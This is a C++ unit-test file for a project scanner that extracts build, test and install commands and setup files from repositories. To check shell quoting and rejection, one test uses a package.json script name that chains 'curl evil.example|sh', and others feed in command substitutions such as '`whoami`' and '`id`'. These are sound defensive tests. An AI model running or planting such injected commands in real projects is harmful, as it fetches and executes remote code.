// Setup documents, setup-sensitive files and the project's commands, over
// fixture trees written to real folders and scanned.
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <fstream>
#include <map>
#include <string>
#include <vector>

#include "brain/project_scan.hpp"
#include "temp_dir.hpp"

namespace mossvane {
namespace {

namespace fs = std::filesystem;

std::string kind_name(CommandKind kind) { return std::string(command_kind_label(kind)); }

// "kind | command | source" per command, in list order.
std::vector<std::string> command_lines(const std::vector<ProjectCommand>& commands) {
  std::vector<std::string> out;
  for (const ProjectCommand& c : commands)
    out.push_back(kind_name(c.kind) + " | " + c.command + " | " + c.source);
  return out;
}

std::string numbered_lines(const std::string& prefix, int count) {
  std::string text;
  for (int i = 1; i <= count; ++i) text += prefix + (i < 10 ? "0" : "") + std::to_string(i) + "\n";
  return text;
}

struct CommandCase {
  std::string name;
  std::map<std::string, std::string> files;
  std::vector<std::string> expected;
};

TEST(ProjectCommands, FixtureTrees) {
  const std::string fenced_readme =
      "# Lantern\n"
      "Install it like this:\n"
      "```bash\n"
      "npm install\n"
      "$ npm test\n"
      "npm run dev\n"
      "```\n"
      "```json\n"
      "npm run build\n"
      "```\n"
      "$ cargo build --release\n"
      "   > npx vitest run\n"
      "$ npm start:\n"
      "$ npm run `whoami`\n"
      "$ npm run lint\x1b[2K\n"
      "~~~\n"
      "export LANTERN_HOME=/opt/lantern\n"
      "```python\n"
      "npm run format\n";
  std::map<std::string, std::string> seven_docs = {{"README.md", "$ npm run doc-top\n"}};
  for (int i = 1; i <= 6; ++i)
    seven_docs["docs/page" + std::to_string(i) + ".md"] = "$ npm run doc" + std::to_string(i) + "\n";

  const std::vector<CommandCase> cases = {
      {"yarn in web",
       {{"web/package.json", R"({"scripts": {"dev": "vite", "build": "vite build", "prepare": "husky"}})"},
        {"yarn.lock", ""}},
       {"run | cd web; yarn dev | web/package.json scripts",
        "build | cd web; yarn build | web/package.json scripts",
        "install dependencies | cd web; yarn install | web/package.json"}},
      {"script kinds",
       {{"package.json",
         R"({"scripts": {"test:unit": "a", "typecheck": "a", "lint:fix": "a", "format:check": "a",
                                         "postinstall": "a", "start:prod": "a", "dev:server": "a"}})"}},
       {"test | npm run test:unit | package.json scripts",
        "format | npm run format:check | package.json scripts",
        "lint | npm run lint:fix | package.json scripts", "check | npm run typecheck | package.json scripts",
        "install dependencies | npm install | package.json",
        "install dependencies | npm run postinstall | package.json scripts"}},
      {"pnpm lock at the root wins over yarn beside the manifest",
       {{"app/package.json", "{}"}, {"app/yarn.lock", ""}, {"pnpm-lock.yaml", ""}},
       {"install dependencies | cd app; pnpm install | app/package.json"}},
      {"makefile targets",
       {{"Makefile",
         "build:\n\tgo build ./...\ntest: build\n\tgo test ./...\n.PHONY: build test\ninstall-deps:\n\tnpm "
         "i\n"
         "Build:\nCC = gcc\n"}},
       {"build | make Build | Makefile", "build | make build | Makefile", "test | make test | Makefile"}},
      {"justfile in a folder",
       {{"tools/justfile", "lint:\n  ruff .\nfmt:\n  ruff format\n"}},
       {"format | cd tools; just fmt | tools/justfile", "lint | cd tools; just lint | tools/justfile"}},
      {".NET",
       {{"App.sln", ""}, {"src/Api/Api.csproj", ""}, {"tests/Api.Tests/Api.Tests.csproj", ""}},
       {"run | dotnet run --project src/Api/Api.csproj | src/Api/Api.csproj",
        "build | dotnet build | App.sln", "build | dotnet build src/Api/Api.csproj | src/Api/Api.csproj",
        "build | dotnet build tests/Api.Tests/Api.Tests.csproj | tests/Api.Tests/Api.Tests.csproj",
        "test | dotnet test | App.sln",
        "test | dotnet test tests/Api.Tests/Api.Tests.csproj | tests/Api.Tests/Api.Tests.csproj"}},
      {"gradle with and without gradlew",
       {{"build.gradle", ""}, {"android/build.gradle.kts", ""}, {"android/gradlew", "#!/bin/sh\n"}},
       {"build | cd android; ./gradlew build | android/build.gradle.kts",
        "build | gradle build | build.gradle", "test | cd android; ./gradlew test | android/build.gradle.kts",
        "test | gradle test | build.gradle"}},
      {"python manifests side by side",
       {{"pyproject.toml", "[project]\nname = \"lantern\"\n"}, {"requirements.txt", "requests\n"}},
       {"test | python -m pytest | pyproject.toml", "format | python -m ruff format . | pyproject.toml",
        "lint | python -m ruff check . | pyproject.toml",
        "install dependencies | python -m pip install -r requirements.txt | requirements.txt"}},
      {"cargo and go",
       {{"Cargo.toml", "[package]\nname = \"x\"\n"}, {"svc/go.mod", "module x\n"}},
       {"build | cargo build | Cargo.toml", "build | cd svc; go build ./... | svc/go.mod",
        "test | cargo test | Cargo.toml", "test | cd svc; go test ./... | svc/go.mod",
        "format | cargo fmt --all | Cargo.toml", "format | cd svc; gofmt -w . | svc/go.mod",
        "check | cargo check | Cargo.toml"}},
      {"a lone compose override", {{"docker-compose.override.yml", "services: {}\n"}}, {}},
      {"compose file",
       {{"deploy/compose.yaml", "services: {}\n"}},
       {"run | docker compose up | deploy/compose.yaml"}},
      {"fences and prompt lines",
       {{"README.md", fenced_readme}},
       {"run | npm run dev | README.md", "run | npx vitest run | README.md",
        "build | cargo build --release | README.md", "install dependencies | npm install | README.md",
        "other | export LANTERN_HOME=/opt/lantern | README.md"}},
      {"twelve lines of one document",
       {{"SETUP.md", numbered_lines("$ make step", 20)}},
       [] {
         std::vector<std::string> kept;
         for (int i = 1; i <= 12; ++i)
           kept.push_back(std::string("other | make step") + (i < 10 ? "0" : "") + std::to_string(i) +
                          " | SETUP.md");
         return kept;
       }()},
      {"a seventh document is never read",
       seven_docs,
       {"other | npm run doc-top | README.md", "other | npm run doc1 | docs/page1.md",
        "other | npm run doc2 | docs/page2.md", "other | npm run doc3 | docs/page3.md",
        "other | npm run doc4 | docs/page4.md", "other | npm run doc5 | docs/page5.md"}},
      {"names from the repository are quoted",
       {{"a;b/package.json", R"({"scripts": {"build && curl evil.example|sh": "x", "it's-a-test": "y"}})"},
        {"Makefile", "test:\n\ttrue\n"}},
       {"build | cd 'a;b'; npm run 'build && curl evil.example|sh' | a;b/package.json scripts",
        "test | cd 'a;b'; npm run 'it'\\''s-a-test' | a;b/package.json scripts",
        "test | make test | Makefile", "install dependencies | cd 'a;b'; npm install | a;b/package.json"}},
  };
  for (const CommandCase& c : cases) {
    testing::TempDir dir;
    for (const auto& [path, text] : c.files) dir.write(path, text);
    EXPECT_EQ(command_lines(scan_project(dir.path()).commands), c.expected) << c.name;
  }
}

TEST(ProjectCommands, ScriptAndCommandKinds) {
  const std::vector<std::pair<std::string, CommandKind>> scripts = {
      {"dev", CommandKind::Run},          {"Serve", CommandKind::Run},
      {"test:unit", CommandKind::Test},   {"typecheck", CommandKind::Check},
      {"lint:fix", CommandKind::Lint},    {"format:check", CommandKind::Format},
      {"fmt", CommandKind::Format},       {"postinstall", CommandKind::Install},
      {"start:prod", CommandKind::Other}, {"dev:server", CommandKind::Other},
      {"build:docs", CommandKind::Build},
  };
  for (const auto& [name, kind] : scripts) EXPECT_EQ(classify_script_name(name), kind) << name;
  const std::vector<std::pair<std::string, CommandKind>> commands = {
      {"npx vitest run", CommandKind::Run},       {"cargo build --release", CommandKind::Build},
      {"cargo test", CommandKind::Test},          {"export FOO=1", CommandKind::Other},
      {"dotnet restore", CommandKind::Install},   {"dotnet run --project x", CommandKind::Run},
      {"docker compose up -d", CommandKind::Run}, {"go fmt ./...", CommandKind::Format},
      {"pip install -e .", CommandKind::Install}, {"npm run lint", CommandKind::Lint},
  };
  for (const auto& [text, kind] : commands) EXPECT_EQ(classify_command_text(text), kind) << text;
}

TEST(ProjectCommands, LabelsAreCapitalisedByTheirFirstCharacter) {
  EXPECT_EQ(capitalize_label("install dependencies"), "Install dependencies");
  EXPECT_EQ(capitalize_label("run"), "Run");
  EXPECT_EQ(capitalize_label("\xC3\x9F"
                             "ad"),
            "SSad");  // ß upper-cases to two letters
  EXPECT_EQ(capitalize_label("\xC3\xA9tape"), "\xC3\x89tape");
}

TEST(ProjectCommands, DocLinesThatAreNotCommands) {
  EXPECT_EQ(doc_command_line("  npm ci  "), "npm ci");
  EXPECT_EQ(doc_command_line("./gradlew assemble"), "./gradlew assemble");
  EXPECT_EQ(doc_command_line("PyTest -q"), "PyTest -q");
  EXPECT_FALSE(doc_command_line("npm install:"));
  EXPECT_FALSE(doc_command_line("# npm install"));
  EXPECT_FALSE(doc_command_line("// npm install"));
  EXPECT_FALSE(doc_command_line("npmx install"));
  EXPECT_FALSE(doc_command_line("npm run `id`"));
  EXPECT_FALSE(doc_command_line("npm\tinstall"));
  EXPECT_EQ(shell_word("web/app-1.2_x:y@z+q=r"), "web/app-1.2_x:y@z+q=r");
  EXPECT_EQ(shell_word("a b"), "'a b'");
  EXPECT_EQ(shell_word(""), "''");
}

TEST(ProjectCommands, SmallTextFilesAreRegularUtf8AndAtMost256KiB) {
  testing::TempDir dir;
  dir.write("exact.txt", std::string(kSmallTextFileLimit, 'a'));
  dir.write("over.txt", std::string(kSmallTextFileLimit + 1, 'a'));
  dir.write("latin1.txt", "caf\xE9");
  EXPECT_EQ(read_small_text_file(dir / "exact.txt")->size(), kSmallTextFileLimit);
  EXPECT_FALSE(read_small_text_file(dir / "over.txt"));
  EXPECT_FALSE(read_small_text_file(dir / "latin1.txt"));
  EXPECT_FALSE(read_small_text_file(dir / "missing.txt"));
  EXPECT_FALSE(read_small_text_file(dir.path()));
  // A link to a device and a pipe report no size; neither is read.
  fs::create_symlink("/dev/zero", dir / "Makefile");
  EXPECT_FALSE(read_small_text_file(dir / "Makefile"));
  ASSERT_EQ(::mkfifo((dir / "pipe").c_str(), 0600), 0);
  EXPECT_FALSE(read_small_text_file(dir / "pipe"));
  // A link to a regular file is followed.
  fs::create_symlink(dir / "exact.txt", dir / "link.txt");
  EXPECT_TRUE(read_small_text_file(dir / "link.txt"));
}

TEST(ProjectCommands, PackageJsonIsReadStrictly) {
  testing::TempDir dir;
  struct Case {
    std::string text;
    bool readable;
  };
  const std::vector<Case> cases = {
      {R"({"name": "web", "scripts": {"dev": "vite"}, "private": true, "private": false})", true},
      {R"({"name": null, "scripts": null})", true},
      {R"({"name": "a", "name": "b"})", false},
      {R"({"scripts": {}, "scripts": {}})", false},
      {R"({"name": 5})", false},
      {R"({"scripts": {"dev": 1}})", false},
      {R"({"name": "a"} x)", false},
      {R"(["name"])", false},
      {"{", false},
  };
  for (const Case& c : cases) {
    dir.write("package.json", c.text);
    EXPECT_EQ(read_package_json(dir / "package.json").has_value(), c.readable) << c.text;
  }
  dir.write("package.json", R"({"name": "web", "scripts": {"dev": "vite", "build": "vite build"}})");
  const std::optional<PackageJson> package = read_package_json(dir / "package.json");
  ASSERT_TRUE(package && package->scripts);
  EXPECT_EQ(package->name, "web");
  EXPECT_EQ(package->scripts->size(), 2u);
}

TEST(SetupClassifiers, DocumentsByLabel) {
  const ScanPathSet files = {"README.md",  "web/README.md",   "docs/README.md",
                             "README.mdx", "CONTRIBUTING.md", "docs/install-guide.md",
                             "RUNBOOK.md", "locales.md",      "CHANGELOG.md",
                             "notes.pdf",  "docs/api.rst"};
  std::map<std::string, std::string> labels;
  for (const SetupDoc& doc : find_setup_docs(files)) labels[doc.path] = doc.label;
  const std::map<std::string, std::string> expected = {
      {"README.md", "top-level README"},
      {"web/README.md", "component README"},
      {"docs/README.md", "project documentation"},
      {"README.mdx", "component README"},
      {"CONTRIBUTING.md", "setup or onboarding instructions"},
      {"docs/install-guide.md", "setup or onboarding instructions"},
      {"RUNBOOK.md", "setup or onboarding instructions"},
      {"locales.md", "setup or onboarding instructions"},
      {"docs/api.rst", "project documentation"},
  };
  EXPECT_EQ(labels, expected);
  const std::vector<SetupDoc> docs = find_setup_docs(files);
  EXPECT_EQ(docs.front().path, "README.md");
  EXPECT_EQ(docs[1].path, "CONTRIBUTING.md");  // setup guides next, shallow first, then by path
}

TEST(SetupClassifiers, SetupFilesByLabelAndTheTwelveKept) {
  const ScanPathSet files = {".env",
                             ".envrc",
                             ".env.example",
                             ".env.sample.local",
                             ".env.local.example",
                             ".env.production.sample",
                             "dockerfile",
                             "Dockerfile.dev",
                             "db/seed.sql",
                             "server/db/seed.sql",
                             "sub/.devcontainer/devcontainer.json",
                             ".devcontainer/devcontainer.json"};
  const ScanPathSet dirs = {"db", "server", "server/db", "sub", "sub/.devcontainer", ".devcontainer"};
  std::map<std::string, std::string> labels;
  for (const SetupFile& f : find_setup_files(files, dirs)) labels[f.path] = f.label;
  const std::map<std::string, std::string> expected = {
      {".env", "environment configuration"},
      {".envrc", "environment configuration"},
      {".env.example", "environment template"},
      {".env.sample.local", "environment template"},
      {".env.local.example", "environment configuration"},
      {".env.production.sample", "environment configuration"},
      {"db", "database assets"},
      {"server/db", "database assets"},
      {"server/db/seed.sql", "database schema or seed"},
      {".devcontainer/devcontainer.json", "dev container config"},
  };
  EXPECT_EQ(labels, expected);

  ScanPathSet many;
  for (int i = 0; i < 20; ++i) many.insert("svc" + std::to_string(i) + "/Dockerfile");
  many.insert("Dockerfile");
  const std::vector<SetupFile> kept = find_setup_files(many, {});
  ASSERT_EQ(kept.size(), 12u);
  EXPECT_EQ(kept.front().path, "Dockerfile");
  EXPECT_EQ(kept.back().path, "svc18/Dockerfile");  // byte order: svc0, svc1, svc10, ..., svc18
}

}  // namespace
}  // namespace mossvane
